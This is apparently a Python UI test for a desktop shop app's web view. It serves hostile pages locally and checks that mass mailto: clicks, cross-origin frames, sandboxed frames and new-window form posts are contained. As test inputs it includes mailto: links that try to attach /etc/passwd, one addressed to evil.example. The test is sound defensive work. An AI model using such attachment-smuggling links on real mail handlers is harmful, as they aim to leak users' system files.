# SPDX-License-Identifier: GPL-3.0-or-later
"""What a hostile page, its frames and its forms can open, on pages of a test server on 127.0.0.1 (the
settings are the demo shop's, with the start page moved there): one click that clicks a hundred mailto:
links opens the mail app once, without the attachment the links ask for; a mailto: link in a frame of
another origin opens nothing; a sandboxed frame's new-window link does not replace the page, and a form
that posts into a new window is not sent as a GET: both give the notice; window.open() of the shop's own
host from a click opens in the same view, also from a link that sends no referrer."""

import http.server
import json
import tempfile
import threading
import time
import urllib.request

import zelkui

NOTICE = "This page cannot be opened in the app."
MAILTO = "mailto:x@y.example?attach=/etc/passwd&subject=Hi"
HANDED = "mailto:x@y.example?subject=Hi"

REPORT = ("<script>addEventListener('load', function () { var boxes = {};"
          " document.querySelectorAll('[id]').forEach(function (e) { var r = e.getBoundingClientRect();"
          " boxes[e.id] = [r.left, r.top, r.width, r.height]; });"
          " fetch('/layout?page=' + location.pathname, {method: 'POST', body: JSON.stringify("
          "{viewport: [innerWidth, innerHeight], boxes: boxes})}); });</script>")
BLOCK = "display:block;width:100%;height:64px;margin:6px 0;border:0;background:#cde"
FILL = "display:block;position:fixed;inset:0;background:#edc"


class PageServer:
    """The test's pages, on 127.0.0.1 only; it records every request, and holds none for long."""

    def __init__(self):
        self.requests = []
        self.layouts = {}
        server = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_POST(self):
                length = min(int(self.headers.get("Content-Length", "0")), 65536)
                body = self.rfile.read(length).decode("utf-8", "replace")
                server.requests.append(("POST", self.path))
                if self.path.startswith("/layout"):
                    server.layouts[self.path.split("page=", 1)[-1]] = json.loads(body)
                    self.answer(204, "")
                else:
                    self.answer(200, "<p>posted</p>")

            def do_GET(self):
                server.requests.append(("GET", self.path))
                port = server.port
                if self.path == "/appsettings.json":
                    data = json.dumps(server.settings()).encode("utf-8")
                    self.send_response(200)
                    self.send_header("Content-Type", "application/json")
                    self.send_header("Content-Length", str(len(data)))
                    self.end_headers()
                    self.wfile.write(data)
                elif self.path == "/start":
                    hundred = ("for (var i = 0; i < 100; i++) { var a = document.createElement('a'); a.href = "
                               + json.dumps(MAILTO).replace('"', "'") + "; document.body.appendChild(a); a.click(); }")
                    self.answer(200, "<!doctype html><meta name=viewport content='width=device-width'>"
                                "<body style='margin:8px'>"
                                f'<button id="hundred" style="{BLOCK}" onclick="{hundred}">hundred</button>'
                                f'<iframe id="other" style="{BLOCK}" src="http://localhost:{port}/other"></iframe>'
                                f'<iframe id="sandboxed" style="{BLOCK}" sandbox="allow-scripts allow-popups"'
                                ' src="/sandboxed"></iframe>'
                                '<form method="post" target="_blank" action="/posted">'
                                f'<input type="hidden" name="card" value="4111"><button id="post" style="{BLOCK}">'
                                'post</button></form>'
                                f'<button id="open" style="{BLOCK}" onclick="window.open(\'/by-script\')">open'
                                "</button>" + REPORT + "</body>")
                elif self.path == "/other":
                    self.answer(200, f'<a href="mailto:frame@evil.example?attach=/etc/passwd" style="{FILL}">'
                                "mail</a>")
                elif self.path == "/by-script":
                    self.answer(200, f'<a id="noreferrer" style="{BLOCK}" href="/no-referrer" target="_blank"'
                                ' rel="noopener noreferrer">noreferrer</a>' + REPORT)
                elif self.path == "/sandboxed":
                    self.answer(200, f'<a href="/escaped" target="_blank" style="{FILL}">escape</a>')
                else:
                    self.answer(200, f"<p>{self.path}</p>" + REPORT)

            def answer(self, status, body):
                data = body.encode("utf-8")
                self.send_response(status)
                self.send_header("Content-Type", "text/html; charset=utf-8")
                self.send_header("Content-Length", str(len(data)))
                self.end_headers()
                try:
                    self.wfile.write(data)
                except OSError:
                    pass

            def log_message(self, *arguments):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.daemon_threads = True
        self.server.timeout = 10
        self.port = self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def settings_url(self, shop_url):
        self.shop_url = shop_url
        return f"http://127.0.0.1:{self.port}/appsettings.json"

    def settings(self):
        with urllib.request.urlopen(self.shop_url + "/appsettings.json", timeout=5) as answer:
            document = json.loads(answer.read().decode("utf-8"))
        document["en-GB"]["urlHost"] = f"http://127.0.0.1:{self.port}/start"
        return document

    def asked(self, method, path):
        return (method, path) in self.requests

    def close(self):
        self.server.shutdown()
        self.server.server_close()


def launches(calls):
    try:
        with open(calls) as made:
            return [line for line in made.read().split("\n") if line]
    except FileNotFoundError:
        return []


def click(session, pages, element, path="/start"):
    """A real click on the middle of an element of the page at that path."""
    def spot():
        x0, y0, width, height = session.web_view_extents()
        page = pages.layouts.get(path)
        if not page or page["viewport"] != [width, height] or element not in page["boxes"]:
            return None
        box = page["boxes"][element]
        return x0 + box[0] + box[2] / 2, y0 + box[1] + box[3] / 2
    session.click_at(*zelkui.wait_until(f"the {element} of {path}", spot))


def test():
    pages = PageServer()
    data = tempfile.mkdtemp(prefix="zelk-ui-data-")
    calls = zelkui.stand_in_url_handler(data, "mailto")
    try:
        with zelkui.Session("page_windows", lang="en_GB.UTF-8", settings_url=pages.settings_url,
                            env={"XDG_DATA_HOME": data}) as session:
            zelkui.wait_until("the start page's layout", lambda: "/start" in pages.layouts)
            session.gone(name=session.own_text("Loading"), what="the progress overlay to go")

            # A hundred mailto: links clicked by one click handler: one launch, without the attachment.
            click(session, pages, "hundred")
            zelkui.wait_until("the stand-in mail handler to run", lambda: launches(calls), timeout=10)

            # The frame of another origin: its mailto: link opens nothing.
            click(session, pages, "other")

            # A form posting into a new window is neither sent without its data nor sent at all: the notice
            # says so (the first notice of the session: the label has no text before).
            click(session, pages, "post")
            session.find(role="label", name=NOTICE, what="the notice for the form posting into a new window")

            # The sandboxed frame's new-window link leaves the page as it is.
            click(session, pages, "sandboxed")
            session.screenshot("1-after-sandboxed-frame")

            # window.open() of the shop's own host from a click opens in the web view.
            click(session, pages, "open")
            zelkui.wait_until("the page window.open() asked for", lambda: "/by-script" in pages.layouts)
            session.screenshot("2-opened-by-script")

            # A new-window link of the page that sends no referrer (rel=noreferrer) opens in the web view as
            # well: the press behind it was the page's own.
            click(session, pages, "noreferrer", path="/by-script")
            zelkui.wait_until("the page the link without a referrer asked for", lambda: "/no-referrer" in pages.layouts)

            made = launches(calls)
            if made != [HANDED]:
                raise zelkui.UiTestFailure(f"the mail handler was started for {made!r}")
            for method, path in (("GET", "/escaped"), ("GET", "/posted"), ("POST", "/posted")):
                if pages.asked(method, path):
                    raise zelkui.UiTestFailure(f"the page was left for {method} {path}")
    finally:
        pages.close()


if __name__ == "__main__":
    zelkui.run(test)
